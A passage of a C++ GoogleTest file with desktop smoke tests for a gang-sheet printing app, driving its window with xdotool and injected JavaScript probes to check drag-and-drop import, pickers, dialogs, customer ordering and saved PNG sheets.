    return xdotool(keys, "search --sync --onlyvisible --name '^" + title + "$' windowfocus --sync") == 0;
  };

  const fs::path marks = home.settings.parent_path() / "marks";
  const std::string grab =
      "mousemove 1600 100 mousedown 1 mousemove 1610 110 sleep 0.2 mousemove 1300 300 sleep 0.2 ";
  // Over the window and away again, released over the source: hover on, hover off, no drop.
  ASSERT_TRUE(waitFor(marks / "drag-away", 60)) << slurp(dir / "err");
  if (!session.isWayland()) {
    xdotool(keys, grab +
                      "mousemove 700 400 sleep 0.5 mousemove 720 420 sleep 0.5 mousemove 1610 110 sleep 0.5 "
                      "mouseup 1");
  }
  // Dropped on the window: hover on, hover off, then the path.
  ASSERT_TRUE(waitFor(marks / "drop", 30));
  if (!session.isWayland())
    xdotool(keys, grab + "mousemove 700 400 sleep 0.5 mousemove 720 420 sleep 0.5 mouseup 1");
  // Another window to the front, then the application's window again. Under weston a new window
  // takes the keyboard, and gives it back when it closes.
  ASSERT_TRUE(waitFor(marks / "focus", 30));
  if (session.isWayland()) {
    Child other = spawn({DRAG_SOURCE_EXE, "0", "0"}, session.env());
    ASSERT_EQ(readLine(other.out()), "ready");
    std::this_thread::sleep_for(std::chrono::milliseconds(800));
  } else {
    xdotool(keys, "search --sync --name '^drag source$' windowfocus --sync sleep 0.3");
    ASSERT_TRUE(focus("Ruvex — RUV Evor Odazed"));
    xdotool(keys, "sleep 0.3");
  }
  // One file typed into the PNG picker.
  ASSERT_TRUE(waitFor(marks / "pick_one", 30));
  ASSERT_TRUE(focus("Add PNG designs"));
  xdotool(keys, "sleep 0.5 key ctrl+l sleep 0.3 type --delay 5 '" + chosen.string() + "'");
  xdotool(keys, "sleep 0.5 key Return");
  // The folder picker opens at its starting folder, and Enter takes it; Enter answers a question OK.
  ASSERT_TRUE(waitFor(marks / "pick_start", 30));
  ASSERT_TRUE(focus("Choose the RIP hot folder"));
  xdotool(keys, "sleep 0.8 key Return");
  ASSERT_TRUE(waitFor(marks / "confirm_ok", 30));
  ASSERT_TRUE(focus("Ruvex"));
  xdotool(keys, "sleep 1 key Return");
  // Each dialog is closed with Escape: cancelled pickers and a cancelled question.
  for (const char* step : {"pick_pngs", "pick_folder", "confirm", "alert"}) {
    ASSERT_TRUE(waitFor(marks / step, 30)) << step;
    const std::string title = std::string(step) == "pick_pngs"     ? "Add PNG designs"
                              : std::string(step) == "pick_folder" ? "Choose the library folder"
                                                                   : "Ruvex";
    ASSERT_TRUE(focus(title)) << title;
    xdotool(keys, "sleep 1 key Escape");
  }

  const int status = app.wait();
  source.stop();
  EXPECT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 0) << slurp(dir / "err");
  const std::string out = slurp(dir / "out");
  const size_t at = out.find("RUVEX_SMOKE ");
  ASSERT_NE(at, std::string::npos) << out;
  const nlohmann::json line = nlohmann::json::parse(out.substr(at + 12, out.find('\n', at) - at - 12));
  ASSERT_FALSE(line.contains("error")) << line.dump(2);
  EXPECT_EQ(line["display"], session.isWayland() ? "wayland" : "x11");
  const nlohmann::json& r = line["result"];
  EXPECT_EQ(r["away"], nlohmann::json::parse(R"([["hover",true],["hover",false]])"));
  EXPECT_EQ(r["drop"], nlohmann::json::array({nlohmann::json::array({"hover", true}),
                                              nlohmann::json::array({"hover", false}),
                                              nlohmann::json::array({"drop", {dropped.string()}})}));
  EXPECT_EQ(r["focusCameBack"], true);
  EXPECT_EQ(r["pickOne"], nlohmann::json({{"status", 200}, {"value", {chosen.string()}}}));
  EXPECT_EQ(r["pickedReads"],
            nlohmann::json::parse(R"({"exact":200,"climbing":200,"otherCase":400,"beside":400})"));
  EXPECT_EQ(r["folderReads"], nlohmann::json::parse(R"({"beside":200,"listing":200})"));
  EXPECT_EQ(r["pickStart"], nlohmann::json({{"status", 200}, {"value", (home.root / "designs").string()}}));
  EXPECT_EQ(r["confirmOk"], nlohmann::json::parse(R"({"status":200,"value":true})"));
  EXPECT_EQ(r["pickPngs"], nlohmann::json::parse(R"({"status":200,"value":[]})"));
  EXPECT_EQ(r["pickFolder"], nlohmann::json::parse(R"({"status":200,"value":null})"));
  EXPECT_EQ(r["confirm"], nlohmann::json::parse(R"({"status":200,"value":false})"));
  EXPECT_EQ(r["alert"], nlohmann::json::parse(R"({"status":200,"value":null})"));
}

INSTANTIATE_TEST_SUITE_P(On, DesktopInput, testing::Values(Display::X11, Display::WaylandWithInput),
                         testName);

// A 4 × 4 red PNG at 300 DPI.
const unsigned char kSmallPng[] = {
    0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0x00, 0x00, 0x00, 0x0d, 0x49, 0x48, 0x44, 0x52,
    0x00, 0x00, 0x00, 0x04, 0x00, 0x00, 0x00, 0x04, 0x08, 0x06, 0x00, 0x00, 0x00, 0xa9, 0xf1, 0x9e,
    0x7e, 0x00, 0x00, 0x00, 0x09, 0x70, 0x48, 0x59, 0x73, 0x00, 0x00, 0x2e, 0x23, 0x00, 0x00, 0x2e,
    0x23, 0x01, 0x78, 0xa5, 0x3f, 0x76, 0x00, 0x00, 0x00, 0x12, 0x49, 0x44, 0x41, 0x54, 0x78, 0x9c,
    0x63, 0xb8, 0xa3, 0xa1, 0xf1, 0x1f, 0x19, 0x33, 0x90, 0x2e, 0x00, 0x00, 0x98, 0x98, 0x22, 0xb1,
    0x84, 0x82, 0xae, 0xe9, 0x00, 0x00, 0x00, 0x00, 0x49, 0x45, 0x4e, 0x44, 0xae, 0x42, 0x60, 0x82};

// The page side of a drop into a customer: makes the customer Acme through "+ New", says when the
// drop may come, and answers once the dropped design's card is drawn in full.
std::string importProbe(const std::string& home) {
  return "const home = " + Json(home).dump() + ";\n" + R"JS(
const call = async (name, args) => {
  const r = await fetch(new URL("ipc/" + name, location.href), { method: "POST", body: JSON.stringify(args) });
  return r.json().catch(() => null);
};
const mark = (name) => call("write_text", { path: home + "/.config/com.ruvex.gangsheet/marks/" + name, text: "" });
const until = async (test, ms) => {
  const end = performance.now() + ms;
  while (!test() && performance.now() < end) await new Promise((r) => setTimeout(r, 50));
  return Boolean(test());
};
const out = {};
out.ready = await until(() => document.documentElement.dataset.ready === "true", 20000);
out.library = (await call("app_paths", {})).defaultLibrary;
document.querySelector('[data-click="newCustomer"]').click();
await until(() => document.getElementById("askField"), 5000);
const field = document.getElementById("askField");
field.value = "Acme";
field.form.requestSubmit();
out.selected = await until(() => document.querySelector('.customer-row[aria-current="true"][data-customer="Acme"]') &&
  /No designs yet/.test(document.getElementById("designGrid").textContent), 10000);
const hint = document.getElementById("dropHint");
out.hintShown = false;
new MutationObserver(() => { if (!hint.hidden) out.hintShown = true; }).observe(hint, { attributes: true });
await mark("drop");
const card = () => document.querySelector('.design-card[data-file="a b.png"]');
out.cardFull = await until(() => card() && !/Reading…/.test(card().textContent) && card().querySelector(".card-picture img"), 30000);
out.cards = [...document.querySelectorAll(".design-card")].map((c) => c.dataset.file);
out.card = card()?.querySelector(".card-body")?.innerText ?? "";
out.toast = document.getElementById("toast").textContent;
out.hintAfter = !hint.hidden;
return out;
)JS";
}

TEST(DesktopSmoke, a_file_dropped_on_the_window_lands_in_the_selected_customer_and_shows_as_a_card) {
  if (const std::string missing = missingProgramsFor(Display::X11); !missing.empty()) GTEST_SKIP() << missing;
  const fs::path dir = freshDir("ruvex-drop-import");
  Session session(Display::X11, dir);
  ASSERT_EQ(session.error(), "");
  const fs::path home = dir / "home";
  fs::create_directories(home / "incoming");
  const std::string png(reinterpret_cast<const char*>(kSmallPng), sizeof kSmallPng);
  std::ofstream(home / "incoming" / "a b.png", std::ios::binary) << png;

  Child source =
      spawn({DRAG_SOURCE_EXE, "1520", "20", "file://" + (home / "incoming").string() + "/a%20b.png"},
            session.env());
  ASSERT_EQ(readLine(source.out()), "ready");
  const fs::path probe = dir / "probe.js";
  std::ofstream(probe) << importProbe(home.string());
  Child app = spawn({"timeout", "120", RUVEX_SMOKE_EXE},
                    joined(session.env(), {{"HOME", home.string()},
                                           {"XDG_CONFIG_HOME", (home / ".config").string()},
                                           {"XDG_DATA_HOME", (home / ".local/share").string()},
                                           {"XDG_CACHE_HOME", (home / ".cache").string()},
                                           {"RUVEX_SMOKE_TEST", probe.string()}}),
                    dir / "out", dir / "err");
  ASSERT_GT(app.pid(), 0);
  ASSERT_TRUE(waitFor(home / ".config" / "com.ruvex.gangsheet" / "marks" / "drop", 60));
  xdotool(session.inputDisplay(),
          "mousemove 1600 100 mousedown 1 mousemove 1610 110 sleep 0.2 mousemove 1300 300 sleep 0.2 "
          "mousemove 700 400 sleep 0.5 mousemove 720 420 sleep 0.5 mouseup 1");

  const int status = app.wait();
  source.stop();
  EXPECT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 0) << slurp(dir / "err");
  const std::string out = slurp(dir / "out");
  const size_t at = out.find("RUVEX_SMOKE ");
  ASSERT_NE(at, std::string::npos) << out;
  const nlohmann::json line = nlohmann::json::parse(out.substr(at + 12, out.find('\n', at) - at - 12));
  ASSERT_FALSE(line.contains("error")) << line.dump(2);
  const nlohmann::json& r = line["result"];
  EXPECT_EQ(r["ready"], true);
  EXPECT_EQ(r["selected"], true);
  EXPECT_EQ(r["hintShown"], true) << "the drop look shows while the file is over the window";
  EXPECT_EQ(r["hintAfter"], false);
  EXPECT_EQ(r["cardFull"], true) << r.dump(2);
  EXPECT_EQ(r["cards"], nlohmann::json::array({"a b.png"}));
  EXPECT_NE(r["card"].get<std::string>().find("4 × 4 px"), std::string::npos) << r["card"];
  EXPECT_EQ(r["toast"], "1 design added to Acme.");
  const fs::path customer = fs::path(r["library"].get<std::string>()) / "Customers" / "Acme";
  EXPECT_EQ(slurp(customer / "a b.png"), png);
  EXPECT_TRUE(fs::exists(customer / ".thumbs" / "a b.png"));
  EXPECT_EQ(slurp(home / "incoming" / "a b.png"), png) << "the dropped file is copied, never moved";
}

// The page side of making a sheet: waits for the sheet panel to plan the saved lines, presses
// "Download PNG", follows the busy line, and answers with what the result dialog and then the
// order-sheets view show.
std::string makeSheetProbe() {
  return R"JS(
const until = async (test, ms) => {
  const end = performance.now() + ms;
  while (!test() && performance.now() < end) await new Promise((r) => setTimeout(r, 50));
  return Boolean(test());
};
const out = {};
out.ready = await until(() => document.documentElement.dataset.ready === "true", 20000);
const button = () => document.querySelector('#sheetBody button[data-click="createSheet"][data-then="save"]');
out.planned = await until(() => button() && !button().disabled, 30000);
const steps = [];
new MutationObserver(() => {
  const text = document.getElementById("buildStep")?.textContent;
  if (text && steps.at(-1) !== text) steps.push(text);
}).observe(document.getElementById("sheetBody"), { subtree: true, childList: true, characterData: true });
button().click();
out.saved = await until(() => document.querySelector("#dialog .dialog-title")?.textContent === "Gang sheet saved", 60000);
out.steps = steps;
out.headline = document.querySelector("#dialog .result-headline")?.textContent ?? "";
out.savedAs = document.querySelectorAll("#dialog .result-success > div")[1]?.textContent ?? "";
document.querySelector('#dialog button[data-click="closeModal"]').click();
document.querySelector('.tab[data-view="sheets"]').click();
out.listed = await until(() => document.querySelector("#orderList .order-row"), 10000);
out.rows = [...document.querySelectorAll("#orderList .order-row")].map((row) => ({
  name: row.querySelector(".order-name")?.textContent,
  facts: row.querySelector(".order-facts")?.textContent,
}));
return out;
)JS";
}

// What a saved sheet's header says, read by libpng: its size and its resolution in dots per inch.
struct SheetHeader {
  uint32_t w = 0, h = 0;
  int depth = 0;
  int colorType = -1;
  double dpiX = 0, dpiY = 0;
};

SheetHeader readSheetHeader(const fs::path& file) {
  SheetHeader out;
  FILE* f = std::fopen(file.c_str(), "rb");
  if (!f) return out;
  png_structp png = png_create_read_struct(PNG_LIBPNG_VER_STRING, nullptr, nullptr, nullptr);
  png_infop info = png ? png_create_info_struct(png) : nullptr;
  if (png && info && setjmp(png_jmpbuf(png)) == 0) {
    png_init_io(png, f);
    png_read_info(png, info);
    out.w = png_get_image_width(png, info);
    out.h = png_get_image_height(png, info);
    out.depth = png_get_bit_depth(png, info);
    out.colorType = png_get_color_type(png, info);
    png_uint_32 x = 0, y = 0;
    int unit = 0;
    if (png_get_pHYs(png, info, &x, &y, &unit) && unit == PNG_RESOLUTION_METER) {
      out.dpiX = x * 0.0254;
      out.dpiY = y * 0.0254;
    }
  }
  png_destroy_read_struct(png ? &png : nullptr, info ? &info : nullptr, nullptr);
  std::fclose(f);
  return out;
}

// The probe's line "RUVEX_SMOKE {json}" in the window's output file in `dir`; {"error": …} when
// there is none.
nlohmann::json smokeLine(const fs::path& dir) {
  const std::string out = slurp(dir / "out");
  const size_t at = out.find("RUVEX_SMOKE ");
  if (at == std::string::npos) return {{"error", "no RUVEX_SMOKE line in: " + out + slurp(dir / "err")}};
  return nlohmann::json::parse(out.substr(at + 12, out.find('\n', at) - at - 12));
}

// The customer list as the window draws it, once the page is ready.
constexpr char kCustomerListProbe[] = R"JS(
const until = async (test, ms) => {
  const end = performance.now() + ms;
  while (!test() && performance.now() < end) await new Promise((r) => setTimeout(r, 50));
  return Boolean(test());
};
const names = () => [...document.querySelectorAll("#customerList .customer-name")].map((n) => n.textContent);
await until(() => document.documentElement.dataset.ready === "true" && names().length === 7, 30000);
const listed = names();
// Each mark drawn in the page's own font and in the interface font: the same ink, and some.
await document.fonts.load('15px "Ruvex Marks"', "✅⏳⚠✓★☆▦☀☾⚙");
const ink = (font, text) => {
  const canvas = new OffscreenCanvas(40, 40);
  const g = canvas.getContext("2d");
  g.font = font;
  g.fillText(text, 4, 28);
  return g.getImageData(0, 0, 40, 40).data.filter((v, i) => i % 4 === 3 && v > 0).length;
};
const uiFont = getComputedStyle(document.body).fontFamily;
const marks = [..."✅⏳⚠✓★☆▦☀☾⚙"].filter((m) => !(ink(`24px ${uiFont}`, m) > 0 && ink(`24px ${uiFont}`, m) === ink('24px "Ruvex Marks"', m)));
document.getElementById("themeButton").click();
await until(() => document.documentElement.dataset.theme === "light", 5000);
await new Promise((r) => setTimeout(r, 500));
return { names: listed, marksNotDrawn: marks.join("") };
)JS";

// Where no language is set up (LANG=C.UTF-8, Debian's default) the web engine's own order would put every
// capital first; the list still reads A to Z, case and accents aside, numbers by value. The marks of
// the page's texts (✅ ⏳ ⚠ …) are drawn from its own font, with no emoji font installed. The window's
// own pop-ups (a drop-down's list) follow the look: dark at start, light once the page is.
TEST(DesktopSmoke,
     lists_customers_alphabetically_without_a_language_draws_its_own_marks_and_pop_ups_follow_the_look) {
  if (const std::string missing = missingProgramsFor(Display::X11); !missing.empty()) GTEST_SKIP() << missing;
  const fs::path dir = freshDir("ruvex-customer-order");
  Session session(Display::X11, dir);
  ASSERT_EQ(session.error(), "");
  const TestHome home(dir);
  const fs::path customers = home.design.parent_path().parent_path();
  fs::remove_all(home.design.parent_path());
  for (const char* name : {"zed", "Shop 10", "émile", "Bob's Tees", "a b c", "Shop 2", "Acme Shirts"})
    fs::create_directories(customers / name);
  const fs::path probe = dir / "probe.js";
  std::ofstream(probe) << kCustomerListProbe;
  Child app = spawn({"timeout", "120", RUVEX_SMOKE_EXE},
                    joined(joined(session.env(), home.env()), {{"RUVEX_SMOKE_TEST", probe.string()},
                                                               {"LANG", "C.UTF-8"},
                                                               {"LC_ALL", ""},
                                                               {"LC_COLLATE", ""},
                                                               {"LANGUAGE", ""}}),
                    dir / "out", dir / "err");
  ASSERT_GT(app.pid(), 0);
  const int status = app.wait();
  EXPECT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 0) << slurp(dir / "err");
  const nlohmann::json line = smokeLine(dir);
  ASSERT_FALSE(line.contains("error")) << line.dump(2);
  EXPECT_EQ(line["result"]["names"], nlohmann::json::parse(R"(["a b c", "Acme Shirts", "Bob's Tees", "émile",
                                                               "Shop 2", "Shop 10", "zed"])"));
  EXPECT_EQ(line["result"]["marksNotDrawn"], "") << "marks left blank or drawn from another font";
  EXPECT_EQ(line["preferDark"], false) << "the light look leaves GTK's pop-ups dark";
}

TEST(DesktopSmoke, a_sheet_made_in_the_window_lands_in_order_sheets_with_its_record) {
  if (const std::string missing = missingProgramsFor(Display::X11); !missing.empty()) GTEST_SKIP() << missing;
  const fs::path dir = freshDir("ruvex-make-sheet");
  Session session(Display::X11, dir);
  ASSERT_EQ(session.error(), "");
  const TestHome home(dir);
  const fs::path library = home.root / "Shop Library";
  fs::create_directories(library / "Customers" / "Acme");
  std::ofstream(library / "Customers" / "Acme" / "logo.png", std::ios::binary)
      << std::string(reinterpret_cast<const char*>(kSmallPng), sizeof kSmallPng);
  std::ofstream(home.settings) << Json{{"library", library.string()}}.dump();
  std::ofstream(home.settings.parent_path() / "current-sheet.json")
      << R"({"items":[{"customer":"Acme","file":"logo.png","qty":4}],"name":""})";

  const fs::path probe = dir / "probe.js";
  std::ofstream(probe) << makeSheetProbe();
  const fs::path artifacts = fs::path(RUVEX_BINARY_DIR) / "test-artifacts";
  fs::create_directories(artifacts);
  Child app =
      spawn({"timeout", "120", RUVEX_SMOKE_EXE},
            joined(joined(session.env(), home.env()),
                   {{"RUVEX_SMOKE_TEST", probe.string()},
                    {"RUVEX_SMOKE_SNAPSHOT", (artifacts / "ruvex-desktop-order-sheets.png").string()}}),
            dir / "out", dir / "err");
  ASSERT_GT(app.pid(), 0);
  const int status = app.wait();
  EXPECT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 0) << slurp(dir / "err");
  const nlohmann::json line = smokeLine(dir);
  ASSERT_FALSE(line.contains("error")) << line.dump(2);
  const nlohmann::json& r = line["result"];
  ASSERT_EQ(r["saved"], true) << r.dump(2);
  EXPECT_EQ(r["planned"], true);
  EXPECT_EQ(r["headline"], "✅ 4 transfers on one sheet");
  ASSERT_FALSE(r["steps"].empty());
  EXPECT_EQ(r["steps"][0], "⏳ Reading the print files…");

  // The record and its one sheet, under the name of the moment it was saved.
  std::vector<std::string> saved;
  for (const auto& e : fs::directory_iterator(library / "Order Sheets")) saved.push_back(e.path().filename());
  std::sort(saved.begin(), saved.end());
  ASSERT_EQ(saved.size(), 2u);
  const std::string stem = saved[0].substr(0, saved[0].size() - 5);
  EXPECT_TRUE(stem.starts_with("GS-") && stem.size() == 18) << stem;
  EXPECT_EQ(saved, (std::vector<std::string>{stem + ".json", stem + ".png"}));
  EXPECT_EQ(r["savedAs"].get<std::string>().rfind("Saved in Order Sheets as " + stem + ".png (", 0), 0u)
      << r["savedAs"];
  const nlohmann::json record = nlohmann::json::parse(slurp(library / "Order Sheets" / (stem + ".json")));
  EXPECT_EQ(record["name"], stem);
  EXPECT_EQ(record["items"], nlohmann::json::parse(R"([{"customer":"Acme","file":"logo.png","qty":4}])"));
  ASSERT_EQ(record["sheets"].size(), 1u);
  EXPECT_EQ(record["sheets"][0]["file"], stem + ".png");
  EXPECT_EQ(record["sheets"][0]["transfers"], 4);

  const SheetHeader sheet = readSheetHeader(library / "Order Sheets" / (stem + ".png"));
  EXPECT_EQ(sheet.w, 6600u);
  EXPECT_EQ(sheet.h, static_cast<uint32_t>(std::lround(record["sheets"][0]["lengthIn"].get<double>() * 300)));
  EXPECT_EQ(sheet.colorType, PNG_COLOR_TYPE_RGB_ALPHA);
  EXPECT_NEAR(sheet.dpiX, 300, 0.01);
  EXPECT_NEAR(sheet.dpiY, 300, 0.01);

  // The order-sheets view lists it.
  EXPECT_EQ(r["listed"], true);
  ASSERT_EQ(r["rows"].size(), 1u);
  EXPECT_EQ(r["rows"][0]["name"], stem);
  EXPECT_NE(r["rows"][0]["facts"].get<std::string>().find(" · 4 transfers · 22 × "), std::string::npos)
      << r["rows"];
}

}  // namespace
}  // namespace ruvex
